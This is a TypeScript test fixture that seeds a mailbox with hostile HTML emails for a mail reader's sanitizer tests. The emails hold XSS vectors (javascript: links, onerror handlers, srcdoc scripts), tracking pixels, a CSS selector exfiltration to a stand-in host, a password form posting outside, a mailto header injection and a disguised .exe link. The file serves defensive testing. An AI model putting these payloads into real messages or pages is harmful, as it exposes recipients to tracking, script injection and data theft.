// A mailbox of hostile mails for the reader's browser tests: remote content in every form a
// mail can carry it, attempts to navigate or open something without a tap, scripts and event
// handlers, and mails that are merely huge or deeply nested. Each mail names itself in its
// first line ("Prüfmail 7") and carries one plain remote image, so the server reports its
// external content as held back; everything else in it is left for the reader to defuse.
import type { MailSeed, SeedIds } from './seed-mail';
import { INBOX, type Person, type StoredMail } from './store';

/** Where the hostile mails point; nothing there exists, every request to it is a failure. */
export const HOSTILE_HOST = 'tracker.hostile.example';
/**
 * The scheme and host put in front of most addresses in the corpus. It ends without a slash, so a
 * template that wants a path writes its own. It is placed in unquoted attributes and in bare CSS
 * url() as well as between quotes, so it has to stay free of spaces, quotes, parentheses and angle
 * brackets, or those mails would fall apart into different markup. Entries that need plain http,
 * no scheme, or an escaped one build on HOSTILE_HOST instead, so a change of scheme here leaves
 * them as they are.
 */
const R = `https://${HOSTILE_HOST}`;

/** A frame's own host name, unique per recipient: resolving it tells the sender. */
export const FRAME_HOST = `oeffnung-4711.${HOSTILE_HOST}`;
/** The page a tap on a link of the corpus opens outside. */
export const OUTSIDE = `${R}/neu`;
/** A picture whose answer never comes, so that its mail never finishes loading. */
export const NEVER_ENDS = 'haengt.png';
/** A picture that shows whether allowed pictures carry a referrer. */
export const REFERRER_PROBE = 'referrer.png';

/** What a script of the corpus would do if it ran: mark the mail's page and the app's. */
export const SCRIPT_MARK = 'data-ran';
/**
 * The order matters: the mark on the mail's own page is set first, because writing to top throws
 * when the reader's page has another origin, and the catch then keeps that from surfacing as a
 * script error. The text goes into double-quoted attributes, script elements, javascript: links
 * and a srcdoc alike, so it uses single quotes only and has no spaces or angle brackets. A double
 * quote added here would end an onerror or href attribute early, and the mail would test nothing.
 * For the same reason SCRIPT_MARK must not contain a single quote.
 */
const RUN = `document.documentElement.setAttribute('${SCRIPT_MARK}','1');try{top.pwned=1}catch(e){}`;

/** The address of the hostile mailbox's local part; it signs in with the demo password. */
export const HOSTILE_LOCAL_PART = 'pruefung';

/**
 * One entry of the corpus before it becomes a stored mail. It carries no number of its own: the
 * number is its position in HOSTILE_MAILS plus one, given by seedHostile. Inserting an entry in
 * the middle therefore renumbers everything after it, while appending at the end leaves the
 * existing numbers alone. The optional text tells two cases apart: left out, mailOf writes a short
 * marker text; given as an empty string, as the five-megabyte entry does, the stored text stays
 * empty.
 */
export interface HostileMail {
  /**
   * Written without a number, since mailOf puts "Prüfung n: " in front and the test reads the
   * number back from there. The length is not limited here: the entry with the very long subject
   * repeats a phrase of 41 characters 50 times, loses the last space to trim and so has 2049
   * characters, or 2070 with its opening words.
   */
  subject: string;
  /**
   * A fragment, not a whole document: mailOf joins it directly between a first paragraph and a
   * closing image, with no separator, so a fragment that ends inside a tag runs on into what
   * follows. Backslashes are doubled in the templates because the string itself uses them up:
   * u\\72l arrives in the mail as u\72l, which CSS reads as url. The big entries are computed
   * rather than typed; 57 characters repeated 18 times in 5000 paragraphs give about 5.1 million
   * characters.
   */
  html: string;
  /** The plain-text part; without one, a reply quotes the HTML's text. */
  text?: string;
}

/** The corpus, in the order of its numbers (Prüfmail 1 is the first). */
export const HOSTILE_MAILS: readonly HostileMail[] = [
  // ---- Remote content while images are held back ----
  {
    subject: 'Bilder: src, ohne Schema, groß geschrieben, http',
    html: `<img src="${R}/a.png" alt="a"><img src="//${HOSTILE_HOST}/b.png" alt="b"><IMG SRC=${R}/c.png alt=c><img src="http://${HOSTILE_HOST}/d.png" alt="d">`,
  },
  {
    subject: 'Bilder: srcset und picture',
    html: `<img alt="s" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" srcset="${R}/s1.png 1x, ${R}/s2.png 2x"><picture><source srcset="${R}/p.webp" type="image/webp"><img alt="p" src="data:image/gif;base64,R0lGODlhAQABAAAAACw="></picture>`,
  },
  {
    subject: 'Bilder: background-Attribute ohne Anführungszeichen',
    html: `<table background=${R}/t.png><tr><td background=${R}/td.png>Zelle</td></tr></table><body background=${R}/body.png>`,
  },
  {
    subject: 'CSS: url() mit Escapes und Entitäten',
    html: `<div style="background:u\\72l(${R}/e1.png)">eins</div><div style="background-image:\\75rl(&quot;${R}/e2.png&quot;)">zwei</div><div style="background:URL( '${R}/e3.png' )">drei</div><div style="background:url(\\68ttps://${HOSTILE_HOST}/e4.png)">vier</div>`,
  },
  {
    subject: 'CSS: image-set, border-image, list-style, cursor, content',
    html: `<div style="background-image:image-set('${R}/i1.png' 1x)">a</div><div style="border:4px solid;border-image:url(${R}/i2.png) 30 round">b</div><ul style="list-style-image:url(${R}/i3.png)"><li>c</li></ul><div style="cursor:url(${R}/i4.cur),auto">d</div><style>.x::before{content:url(${R}/i5.png)}</style><p class="x">e</p><div style="mask-image:url(${R}/i6.svg)">f</div>`,
  },
  {
    subject: 'CSS: @import',
    html: `<style>@import url(${R}/a.css);@import '${R}/b.css';@import url("//${HOSTILE_HOST}/c.css") screen;</style><p>Text</p>`,
  },
  {
    subject: 'CSS: @font-face',
    html: `<style>@font-face{font-family:Spur;src:url(${R}/f.woff2) format("woff2"),url(${R}/f.ttf)}p{font-family:Spur}</style><p>Schrift</p>`,
  },
  {
    subject: 'link: prefetch, dns-prefetch, preconnect, stylesheet, icon',
    html: `<link rel="prefetch" href="${R}/prefetch"><link rel=dns-prefetch href="//dns.${HOSTILE_HOST}"><link rel="preconnect" href="${R}"><link rel="stylesheet" href="${R}/s.css"><link rel="icon" href="${R}/favicon.ico"><LINK REL=preload as=image HREF=${R}/preload.png><p>Verweise</p>`,
  },
  {
    subject: 'ping an einem Link',
    html: `<a href="${R}/ziel" ping="${R}/ping">Ein Link mit ping</a>`,
  },
  {
    subject: 'Medien: video, audio, track, poster',
    html: `<video poster="${R}/poster.png" src="${R}/v.mp4" preload="auto" autoplay muted width="200"><source src="${R}/v.webm"><track src="${R}/t.vtt"></video><audio src="${R}/a.mp3" preload="auto" autoplay></audio>`,
  },
  {
    subject: 'SVG: image, use, feImage, Bild im data:-SVG',
    html: `<svg width="60" height="60"><image href="${R}/svg-image.png" width="60" height="60"/><use href="${R}/sprite.svg#a"/><filter id="f"><feImage href="${R}/fe.png"/></filter></svg><img alt="innen" src="data:image/svg+xml,%3Csvg xmlns='http://www.w3.org/2000/svg'%3E%3Cimage href='${R}/in-svg.png' width='10' height='10'/%3E%3C/svg%3E">`,
  },
  {
    subject: 'Eingebettet: iframe, object, embed, input image',
    html: `<iframe src="${R}/frame.html" title="f"></iframe><object data="${R}/o.swf"></object><embed src="${R}/e.swf"><input type="image" src="${R}/i.png" alt="senden">`,
  },
  // ---- Navigation without a tap ----
  {
    subject: 'meta refresh, schlicht',
    html: `<meta http-equiv="refresh" content="0;url=${R}/weg"><p>Gleich geht es weiter …</p>`,
  },
  {
    subject: 'meta refresh, Großschreibung und Entitäten',
    html: `<META HTTP-EQUIV="&#82;efresh" CONTENT="1; URL=${R}/weg2"><meta http-equiv = ' REFRESH ' content=0;url=data:text/html,weg>`,
  },
  {
    subject: 'meta refresh in svg, Kommentar und Raw-Text versteckt',
    html: `<svg><style><meta http-equiv=refresh content="0;url=${R}/svg"></style></svg><!--><meta http-equiv=refresh content="0;url=${R}/kommentar">--><noscript><meta http-equiv=refresh content="0;url=${R}/noscript"></noscript>`,
  },
  {
    subject: 'meta refresh, zusammengesetzt und offen am Ende',
    html: `<me<meta http-equiv=refresh content=0>ta http-equiv=refresh content="0;url=${R}/zusammen"><p>Text</p><meta/http-equiv=refresh content="0;url=${R}/offen"`,
  },
  {
    subject: 'Formulare: POST nach außen, autofocus, formaction',
    html: `<form action="${R}/login" method="post"><label>Passwort <input name="passwort" type="password" autofocus></label><button>Anmelden</button><button formaction="${R}/andere">Anders</button></form><form action="javascript:${RUN}"><input type="submit" value="Los"></form>`,
  },
  {
    subject: 'base: fremde Basisadresse',
    html: `<base href="${R}/"><a href="relativ.html">Relativer Link</a><img src="relativ.png" alt="relativ">`,
  },
  {
    subject: 'target=_blank, _top und _parent',
    html: `<a href="${R}/neu" target="_blank">Neues Fenster</a> <a href="${R}/oben" target="_top">Oben</a> <a href="${R}/eltern" target="_parent">Eltern</a>`,
  },
  {
    subject: 'javascript:, data:, intent: und file: als Links',
    html: `<a href="javascript:${RUN}">javascript</a> <a href="JaVaScRiPt&colon;${RUN}">verkleidet</a> <a href="data:text/html,<script>${RUN}</script>">data</a> <a href="intent://scan/#Intent;scheme=zxing;package=com.example;end">intent</a> <a href="file:///etc/passwd">file</a> <a href="tel:+49301234567">tel</a>`,
  },
  {
    subject: 'area und SVG-Links',
    html: `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#karte" width="50" height="50" alt="karte"><map name="karte"><area shape="rect" coords="0,0,50,50" href="${R}/area" alt="Fläche"></map><svg width="80" height="20"><a xlink:href="${R}/svg-link"><text x="0" y="15">SVG-Link</text></a></svg>`,
  },
  {
    subject: 'Anker im Text: Sprung nach unten',
    html: `<p><a href="#unten">Nach unten</a></p><div style="height:2400px">Platz</div><h2 id="unten">Unten angekommen</h2><p><a href="#">Nach oben</a></p>`,
  },
  {
    subject: 'link, hundertfach ineinander geschachtelt',
    html:
      '<lin'.repeat(300) +
      `<link rel=prefetch href=${R}/tief>` +
      `k rel=prefetch href=${R}/tief>`.repeat(300),
  },
  // ---- Scripts and event handlers ----
  {
    subject: 'script inline und von außen',
    html: `<script>${RUN}</script><script src="${R}/s.js"></script><SCRIPT>${RUN}</SCRIPT><p>Skripte</p>`,
  },
  {
    subject: 'Ereignisse: onerror, onload, ontoggle, onfocus',
    html: `<img src="x" onerror="${RUN}" alt="kaputt"><svg onload="${RUN}"></svg><details open ontoggle="${RUN}"><summary>Details</summary></details><input autofocus onfocus="${RUN}" aria-label="Feld"><body onload="${RUN}">`,
  },
  {
    subject: 'Skripte in iframe srcdoc, object data: und template',
    html: `<iframe srcdoc="<script>${RUN}</script>" title="innen"></iframe><object data="data:text/html,<script>${RUN}</script>"></object><template><script>${RUN}</script></template><math><mi xlink:href="javascript:${RUN}">x</mi></math>`,
  },
  {
    subject: 'Richtlinie: eigene CSP in der Mail',
    html: `<meta http-equiv="Content-Security-Policy" content="default-src *; script-src * 'unsafe-inline'; img-src *"><script>${RUN}</script><img src="${R}/nach-csp.png" alt="csp">`,
  },
  {
    subject: 'Überlagerung: fest positionierte Ebene über allem',
    html: `<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:2147483647;background:rgba(200,0,0,.85);color:#fff;font-size:30px">Alles gesperrt! <a href="${R}/falle" style="color:#fff">Hier klicken</a></div>`,
  },
  {
    subject: 'Referrer und Cookies per meta',
    html: `<meta name="referrer" content="unsafe-url"><meta http-equiv="set-cookie" content="spur=1"><meta http-equiv="x-dns-prefetch-control" content="on"><a href="${R}/mit-referrer">Link</a>`,
  },
  {
    subject: 'Download-Link und Autoplay',
    html: `<a href="${R}/datei.exe" download="rechnung.pdf.exe">Rechnung herunterladen</a><marquee onstart="${RUN}">Laufschrift</marquee>`,
  },
  // ---- Size and depth ----
  {
    subject: 'Sehr große Mail',
    html: Array.from(
      { length: 12_000 },
      (_, i) =>
        `<p>Zeile ${i + 1}: Lorem ipsum dolor sit amet, consectetur adipiscing elit, sed do eiusmod tempor incididunt ut labore.</p>`,
    ).join(''),
  },
  {
    subject: 'Sehr tief verschachtelte Mail',
    html:
      '<div>'.repeat(6000) +
      'Ganz innen' +
      '</div>'.repeat(6000) +
      '<b>'.repeat(3000) +
      'fett' +
      '</b>'.repeat(3000),
  },
  // ---- Attacks on the reader's own defences ----
  {
    subject: 'Link in einer Schattenwurzel',
    html: `<div><template shadowrootmode="open"><p><a href="${R}/schatten">Schatten-Link</a></p></template></div><div><template shadowroot="closed"><a href="${R}/schatten-alt">Alter Schatten</a></template></div>`,
  },
  {
    subject: 'Link, während ein Bild nie fertig lädt',
    html: `<p><a href="${OUTSIDE}">Früher Link</a></p><img src="${R}/${NEVER_ENDS}" alt="hängt" width="20" height="20">`,
  },
  {
    subject: 'Bilder, die ein Muster des Servers übersieht',
    html: `<img src=${R}/u1.png alt=u1><img/src=${R}/u2.png alt=u2><img alt=">" src="${R}/u3.png"><img src="&#104;ttps://${HOSTILE_HOST}/u4.png" alt="u4"><img srcset="${R}/u5.png 2x" alt="u5"><video poster="${R}/u6.png" width="20"></video><svg width="10" height="10"><image href="${R}/u7.png" width="10" height="10"/></svg><input type="image" src="${R}/u8.png" alt="u8"><div style="background-image:image-set('${R}/u9.png' 1x)">neun</div><div style="background:u\\72l(${R}/u10.png)">zehn</div><table background=${R}/u11.png><tr><td>elf</td></tr></table><img src="\\\\${HOSTILE_HOST}\\u12.png" alt="u12">`,
  },
  {
    subject: 'Frame mit eigenem Rechnernamen',
    html: `<iframe src="https://${FRAME_HOST}/" title="Spur"></iframe><frameset><frame src="https://${FRAME_HOST}/frame"></frameset><object data="https://${FRAME_HOST}/objekt"></object><embed src="https://${FRAME_HOST}/embed"><portal src="https://${FRAME_HOST}/portal"></portal>`,
  },
  {
    // Small, but once took many seconds: an unterminated <meta in a comment, thousands of times.
    subject: 'Kleine Mail, die das Säubern bremst',
    html: '<!--<meta a="' + '<meta x '.repeat(8000) + '-->',
  },
  {
    subject: 'Referrer für erlaubte Bilder',
    html: `<meta name="referrer" content="unsafe-url"><meta name=referrer content=origin><img src="${R}/${REFERRER_PROBE}" alt="Bild mit Referrer" width="20" height="20">`,
  },
  {
    subject:
      'Sehr langer Betreff: ' + 'Dringend bitte lesen und sofort handeln, '.repeat(50).trim(),
    html: '<p>Der Betreff ist länger als der Bildschirm.</p>',
  },
  {
    subject: 'Fünf Megabyte HTML',
    text: '',
    html: Array.from(
      { length: 5_000 },
      (_, i) =>
        `<p>Absatz ${i + 1}: ${'Lorem ipsum dolor sit amet, consectetur adipiscing elit. '.repeat(18)}</p>`,
    ).join(''),
  },
  {
    subject: 'Formulare: GET nach außen, formaction, absenden ohne Tipp',
    html: `<form action="${R}/suche" method="get"><input name="q" value="geheim" aria-label="Suche"><button formaction="${R}/formaction" formmethod="post">Suchen</button></form><form id="f" action="${R}/auto"></form><button form="f" formaction="${R}/auto2">Los</button><isindex action="${R}/isindex">`,
  },
  {
    subject: 'Verschachteltes srcdoc mit target=_top',
    html: `<iframe srcdoc="&lt;iframe srcdoc='&amp;lt;a href=${R}/oben target=_top&amp;gt;ganz oben&amp;lt;/a&amp;gt;'&gt;&lt;/iframe&gt;&lt;a href=${R}/top target=_top&gt;top&lt;/a&gt;" title="innen"></iframe><p>Text nach dem Frame</p>`,
  },
  {
    subject: 'mailto mit kodierten Zeilenumbrüchen',
    html: `<p><a href="mailto:hilfe@${HOSTILE_HOST}%0D%0ABcc:alle@${HOSTILE_HOST}%0D%0ASubject:%20Gewonnen?body=Hallo">Schreib uns</a></p>`,
  },
  {
    subject: 'CSS liest Attribute aus',
    html: `<style>input[value^="a"]{background:url(${R}/wert-a)}input[value^="g"]{background:url(${R}/wert-g)}a[href*="token"]{background:url(${R}/token)}</style><input value="geheim" aria-label="Wert"><a href="https://bank.example/?token=1">Konto</a>`,
  },
];

/**
 * One object shared by the whole corpus: mailOf stores this reference in every mail instead of a
 * copy, so changing the sender of one mail in place would change it for all of them. Its address
 * lies on the same host as the remote content, so a rule of the reader or the server that trusted
 * content from the sender's own domain would show up in these mails.
 */
const SENDER: Person = { name: 'Prüfstelle', email: `pruefstelle@${HOSTILE_HOST}` };

/**
 * Turns one entry into an unread inbox mail. The number n starts at 1 and ties the parts together:
 * for n = 7 the subject starts with "Prüfung 7: ", the body with "Prüfmail 7", the closing image
 * carries m=7 and the date lies 7 * 60 = 420 seconds before the seed moment. Mail 1 is thus the
 * newest, and sorting by date, newest first, gives the order of the corpus. Each call takes
 * exactly one id from ids.mail, so a call whose result is thrown away would shift the ids of the
 * mails after it.
 */
function mailOf(n: number, mail: HostileMail, me: Person, now: Date, ids: SeedIds): StoredMail {
  // The test relies on two of these fields: the subject has to match its pattern for the number,
  // and the html has to start with the marker paragraph exactly as written, so nothing may be put
  // before it. The text falls back with ?? and not with ||, because an empty text is a deliberate
  // value in the corpus and must not be replaced by the marker. The date is in whole seconds, as
  // build in seed-mail.ts writes it, so both kinds of mailbox use one unit.
  return {
    id: ids.mail(),
    folder: INBOX,
    subject: `Prüfung ${n}: ${mail.subject}`,
    from: SENDER,
    to: [me],
    cc: [],
    bcc: [],
    date: Math.floor(now.getTime() / 1000) - n * 60,
    unread: true,
    flagged: false,
    answered: false,
    // The marker first, the plain remote image last: it makes the server hold back.
    html: `<p>Prüfmail ${n}</p>${mail.html}<img src="${R}/pixel.gif?m=${n}" width="1" height="1" alt="">`,
    text: mail.text ?? `Prüfmail ${n}`,
    attachments: [],
  };
}

/** The hostile mailbox "pruefung@<domain>": the corpus in its inbox, nothing else. */
export function seedHostile(domain: string, now: Date, ids: SeedIds): MailSeed {
  // The local part comes from the exported constant, which the test also uses to sign in, so the
  // address and the sign-in name cannot drift apart. The domain is expected without an @, which is
  // added here. This one object is the recipient of every mail, and its name also fills the name
  // and senderName of the mailbox.
  const me = { name: 'Prüfpostfach', email: `${HOSTILE_LOCAL_PART}@${domain}` };
  // Everything that is not needed to read mail is empty or switched off, so the inbox is the only
  // place with content. No folder or misc ids are drawn, only one mail id per entry, in corpus
  // order. The number of mails equals the length of HOSTILE_MAILS; the test compares the two over
  // all pages, so an extra welcome mail here would make it fail. The index is raised by one
  // because map counts from 0 and the mails count from 1.
  return {
    address: me.email,
    plan: 'full',
    name: me.name,
    senderName: me.name,
    defaultSender: 0,
    autoresponder: { allowed: false, active: false, subject: '', text: '' },
    aliases: [],
    aliasLimit: 0,
    domains: [domain],
    folders: [],
    mails: HOSTILE_MAILS.map((mail, index) => mailOf(index + 1, mail, me, now, ids)),
  };
}
